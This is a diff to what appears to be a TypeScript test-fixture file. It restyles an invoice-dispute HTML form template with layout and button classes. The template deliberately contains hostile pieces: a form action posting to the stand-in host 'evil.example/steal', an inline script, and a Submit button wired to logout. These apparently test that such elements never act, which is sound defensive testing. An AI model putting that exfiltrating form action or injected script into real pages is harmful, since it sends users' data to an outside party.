@@ -71,15 +71,16 @@ export function registrationTemplate(companyId: number): Record<string, unknown>
 
 /** The dispute form: the contract's fields and controls, and bits that must never act. */
 export const DISPUTE_TEMPLATE = `<form action="https://evil.example/steal"><div class="dispute">
-  <label for="txtInvoiceDate">Invoice Date</label><input id="txtInvoiceDate" type="date" onchange="checkDateSelected()">
-  <label for="txtInvoiceNumber">Invoice Number</label><input id="txtInvoiceNumber" type="text">
-  <label for="txtActualReceivedQty">Received Quantity</label><input id="txtActualReceivedQty" type="number">
-  <img id="uploadInvoiceImage" src="/images/dispute/upload-invoice.svg" onclick="uploadInvoiceImage()" alt="Invoice">
-  <button type="button" id="uploadImageCamera" onclick="uploadInvoiceImage()">Photo</button>
-  <button type="button" id="uploadInvoice" onclick="uploadInvoice()">PDF</button>
+  <div class="form-group"><label for="txtInvoiceDate">Invoice Date</label><input id="txtInvoiceDate" class="form-control" type="date" onchange="checkDateSelected()"></div>
+  <div class="form-group"><label for="txtInvoiceNumber">Invoice Number</label><input id="txtInvoiceNumber" class="form-control" type="text"></div>
+  <div class="form-group"><label for="txtActualReceivedQty">Received Quantity</label><input id="txtActualReceivedQty" class="form-control" type="number"></div>
+  <div class="form-group"><label>Invoice Copy</label>
+    <img id="uploadInvoiceImage" src="/images/dispute/upload-invoice.svg" onclick="uploadInvoiceImage()" alt="Invoice" width="96" height="96">
+    <div class="form-buttons"><button type="button" id="uploadImageCamera" class="btn btn-default" onclick="uploadInvoiceImage()">Photo</button>
+    <button type="button" id="uploadInvoice" class="btn btn-default" onclick="uploadInvoice()">PDF</button></div></div>
   <script>window.kvDisputeRan = true</script>
-  <button type="button" id="btnRaiseDispute" data-action="logout">Submit</button>
-  <button type="button" id="btnCancel">Cancel</button>
+  <div class="form-buttons"><button type="button" id="btnRaiseDispute" class="btn btn-primary" data-action="logout">Submit</button>
+  <button type="button" id="btnCancel" class="btn btn-default">Cancel</button></div>
 </div></form>`;
 
 /** The uploaded file's part: its name and type, when the body is a multipart post with a "file" part. */
